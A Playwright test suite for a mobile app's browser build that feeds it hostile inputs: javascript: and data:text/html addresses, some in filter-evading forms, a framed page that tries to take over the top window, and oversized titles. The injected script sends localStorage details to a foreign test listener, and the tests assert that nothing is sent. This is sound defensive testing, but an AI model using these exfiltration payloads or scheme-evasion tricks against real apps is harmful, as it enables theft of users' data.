import { mkdirSync } from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { STEAL_PATH } from '../test-backend/routes/hostile-pages';
import { SIZES, stackInfo, useBrowser, withPage } from './browser';
import { setUpApp, startApp, test, until, WAIT } from './steps';
import { checkScreen } from './accessibility';

// Hostile content against the browser build: addresses that are no http(s) ones through every way
// a web page opens, a framed page that tries to replace the app, and pages whose texts are far
// too long for a screen.

const KEPT = path.resolve(__dirname, 'artifacts/hostile');
const FAILED_TEXT = 'Próba nie powiodła się, prosimy spróbować ponownie';

async function keep(page: Page, name: string): Promise<void> {
  mkdirSync(KEPT, { recursive: true });
  await page.screenshot({ path: path.join(KEPT, `${name}.png`) });
  await checkScreen(page, name);
}

/** A script that reports to the foreign listener what it could read of the app. */
const stealing = () => `fetch('${stackInfo().foreignOrigin}${STEAL_PATH}?keys='+localStorage.length+'&origin='+encodeURIComponent(location.origin),{mode:'no-cors'})`;

/** The address forms a browser still reads as a script or a document of its own. */
const FORMS: [string, () => string][] = [
  ['javascript:', () => `javascript:${stealing()}`],
  ['javascript: in mixed case after blanks and a tab', () => `  \tJaVaScRiPt:${stealing()}`],
  ['javascript: with a line feed inside the scheme', () => `java\nscript:${stealing()}`],
  ['data:text/html', () => `data:text/html,<script>${stealing()}</script>`],
];

const b64url = (text: string) => Buffer.from(text, 'utf8').toString('base64url');

describe('hostile content in the browser build', () => {
  const { browser, backend } = useBrowser();

  async function stolen(): Promise<string[]> {
    return (await backend.requests()).filter((r) => r.path.startsWith(STEAL_PATH)).map((r) => r.path);
  }

  /** No frame of the app was given anything but an http(s) address. */
  async function framesLoadOnlyWebAddresses(page: Page): Promise<void> {
    const sources = await page.evaluate(() => [...document.querySelectorAll('iframe')].map((f) => f.getAttribute('src') ?? ''));
    for (const source of sources) expect(source === '' || /^https?:\/\//.test(source)).toBe(true);
  }

  /** The web page shows its error view for the refused address, with its retry; the retry refuses again. */
  async function refusedOnWebPage(page: Page): Promise<void> {
    await page.getByTestId('web-page').last().waitFor(WAIT);
    await page.getByText(FAILED_TEXT).last().waitFor(WAIT);
    await page.getByTestId('web-page-retry').last().click();
    await page.getByText(FAILED_TEXT).last().waitFor(WAIT);
    await framesLoadOnlyWebAddresses(page);
  }

  describe.each(FORMS)('an address of the form %s', (_name, form) => {
    it('loads nothing and runs no script on any screen that opens a web page', async () => {
      const address = form();
      // Feed items: the card opens its address in the web page.
      await backend.setCategoryItems(1003, [{ url: address, mediaType: 'article', grantExpression: 'true' }]);
      await withPage(browser(), 'hostile-feed', SIZES[0][1], async (page) => {
        await setUpApp(page, { feed: { categoryId: 1003 } });
        await page.goto(stackInfo().appUrl);
        await page.getByTestId('feed-item-article-1003000').click(WAIT);
        await refusedOnWebPage(page);
      });
      // Adverts, competitions and articles opened by their routes (the advert cards and the links use them).
      await withPage(browser(), 'hostile-routes', SIZES[0][1], async (page) => {
        await setUpApp(page, { web: true });
        await page.goto(stackInfo().appUrl);
        await page.getByTestId('web-test-launcher').waitFor(WAIT);
        const item = JSON.stringify({ id: '7', url: address, mediaType: 'contest', title: 'Konkurs', grantExpression: 'true' });
        for (const route of [`/ads/${encodeURIComponent(address)}/true/0`, `/competition/${encodeURIComponent(address)}/${b64url(item)}/true/0/7`]) {
          await page.evaluate(`window.__sunreefTest.openPath(${JSON.stringify(route)}); null`);
          await refusedOnWebPage(page);
          await page.getByTestId('app-bar-back').last().click();
          await page.getByTestId('web-page').waitFor({ state: 'detached', ...WAIT });
        }
      });
      // The shop tab from the remote configuration; shop links from outside and from a push message.
      await withPage(browser(), 'hostile-shop', SIZES[0][1], async (page) => {
        await setUpApp(page, { remoteConfig: { tab_shop_url: address } });
        await startApp(page);
        await page.getByTestId('bottom-nav-item').nth(3).click();
        await page.getByText(FAILED_TEXT).waitFor(WAIT);
        await framesLoadOnlyWebAddresses(page);
        await test(page, 'dynamicLink', `${stackInfo().appUrl}/shop?contentUrl=${encodeURIComponent(address)}`);
        await test(page, 'accept', { title: 'Sklep', message: 'Nowości', payload: { l: `sunreef://shop?contentUrl=${encodeURIComponent(address)}` } });
        await page.waitForTimeout(1500);
        await framesLoadOnlyWebAddresses(page);
      });
      expect(await stolen()).toEqual([]);
    });
  });

  /** Records every task that held the page's event loop, from the page's start. */
  async function watchLongTasks(page: Page): Promise<void> {
    await page.addInitScript(() => {
      const w = window as unknown as { __longTasks: number[] };
      w.__longTasks = [];
      new PerformanceObserver((list) => {
        for (const entry of list.getEntries()) w.__longTasks.push(entry.duration);
      }).observe({ type: 'longtask', buffered: true });
    });
  }
  const longestTask = (page: Page) => page.evaluate(() => Math.max(0, ...(window as unknown as { __longTasks: number[] }).__longTasks));

  const MEGABYTE_TITLE = 'Rafa koralowa '.repeat(75_000);

  it.each(SIZES)('shows a feed item with a 1 MB title at once, its title cut (%s)', async (name, size) => {
    await backend.setCategoryItems(1003, [{ title: MEGABYTE_TITLE, mediaType: 'article' }, {}, {}]);
    await withPage(browser(), `hostile-long-title-${name}`, size, async (page) => {
      await watchLongTasks(page);
      await setUpApp(page, { feed: { categoryId: 1003 } });
      await page.goto(stackInfo().appUrl);
      const title = page.getByTestId('feed-item-article-1003000').getByTestId('card-title');
      await title.waitFor(WAIT);
      const shown = (await title.textContent()) ?? '';
      expect(shown.length).toBeLessThan(1000);
      expect(shown.endsWith('…')).toBe(true);
      expect(await longestTask(page)).toBeLessThan(1000);
      await keep(page, `long-title-${name}`);
    });
  });

  it.each(SIZES)('shows a push message with a 1 MB title at once in the notifications list, cut (%s)', async (name, size) => {
    await withPage(browser(), `hostile-long-push-${name}`, size, async (page) => {
      await watchLongTasks(page);
      await setUpApp(page, { tab: 'notifications' });
      await page.goto(stackInfo().appUrl);
      await page.getByTestId('more-test-root').waitFor(WAIT);
      await test(page, 'receive', { title: MEGABYTE_TITLE, message: MEGABYTE_TITLE, payload: {} });
      await page.getByTestId('open-notifications').click();
      const row = page.getByTestId(/^notification-text-/);
      await row.first().waitFor({ timeout: 5000 });
      const shown = (await row.first().textContent()) ?? '';
      expect(shown.length).toBeLessThan(1000);
      expect(shown.endsWith('…')).toBe(true);
      expect(await longestTask(page)).toBeLessThan(1000);
      await keep(page, `long-push-${name}`);
    });
  });

  it('keeps all of twenty push messages received at once, and their unread count, across a restart', async () => {
    await withPage(browser(), 'hostile-push-burst', SIZES[0][1], async (page) => {
      await startApp(page);
      await page.evaluate(`for (let i = 1; i <= 20; i++) window.__sunreefTest.receive({ title: 'Wiadomość ' + i, message: 'Treść ' + i, payload: {} }); null`);
      await until(page, 'notifications', [], (rows: unknown[]) => rows.length === 20);
      expect(await test(page, 'preference', 'PREF_NEW_NOTIFY_COUNT')).toBe(20);
      await page.reload();
      await page.getByTestId('home-page').waitFor(WAIT);
      const rows: { title: string; isRead: number }[] = await test(page, 'notifications');
      expect(rows.map((row) => row.title).sort()).toEqual(Array.from({ length: 20 }, (_v, i) => `Wiadomość ${i + 1}`).sort());
      expect(rows.filter((row) => row.isRead === 0)).toHaveLength(20);
      expect(await test(page, 'preference', 'PREF_NEW_NOTIFY_COUNT')).toBe(20);
    });
  });

  it('keeps the app in its window when a framed page navigates the top window or follows a link to it', async () => {
    await withPage(browser(), 'hostile-top', SIZES[0][1], async (page) => {
      await setUpApp(page, { web: true });
      await page.goto(stackInfo().appUrl);
      await page.getByTestId('web-test-launcher').waitFor(WAIT);
      const appOrigin = new URL(page.url()).origin;
      // A content page that tries it at once, then a content page that moves itself to a foreign host that does.
      for (const [name, start] of [['top', `${stackInfo().backendOrigin}/hostile/top`], ['moved', `${stackInfo().backendOrigin}/hostile/move`]]) {
        await page.evaluate(`window.__sunreefTest.openPath(${JSON.stringify(`/ads/${encodeURIComponent(start)}/true/0`)}); null`);
        const frame = page.frameLocator('iframe[data-testid^="webview-0:"]');
        // (a page that moved itself to a foreign host cannot be read by the host, which shows its error view over it)
        await frame.locator('h1').filter({ hasText: 'Strona przejmująca' }).waitFor({ state: 'attached', ...WAIT });
        // Its own attempt on load was refused (on the content host the browser says so with an exception).
        if (name === 'top') await frame.locator('#top-blocked').waitFor(WAIT);
        await frame.locator('#top-link').dispatchEvent('click');
        await page.waitForTimeout(1000);
        expect(new URL(page.url()).origin).toBe(appOrigin);
        await expect(page.getByTestId('web-page').isVisible()).resolves.toBe(true);
        await keep(page, `top-navigation-refused-${name}`);
        await page.getByTestId('app-bar-back').click();
        await page.getByTestId('web-page').waitFor({ state: 'detached', ...WAIT });
      }
      expect(new URL(page.url()).origin).toBe(appOrigin);
      await page.getByTestId('web-test-launcher').waitFor(WAIT);
      expect((await backend.requests()).filter((r) => r.path.startsWith('/hostile/landed'))).toEqual([]);
    });
  });
});
